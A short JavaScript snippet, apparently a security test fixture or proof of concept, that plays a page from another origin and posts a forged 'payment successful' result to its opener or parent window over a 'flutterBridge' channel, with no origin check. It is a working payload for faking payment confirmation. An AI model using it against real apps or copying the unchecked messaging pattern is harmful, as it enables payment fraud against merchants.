// A page of another origin that claims the order is paid, to the window that opened it.
(function () {
  const forged = { type: 'request', data: { action: 'plugin://payment/payResult', params: { code: '002101', msg: '支付成功' } } };
  const target = window.opener || (window.parent !== window ? window.parent : null);
  if (target) target.postMessage({ channel: 'flutterBridge', message: JSON.stringify(forged) }, '*');
  document.body.dataset.posted = target ? 'true' : 'false';
})();
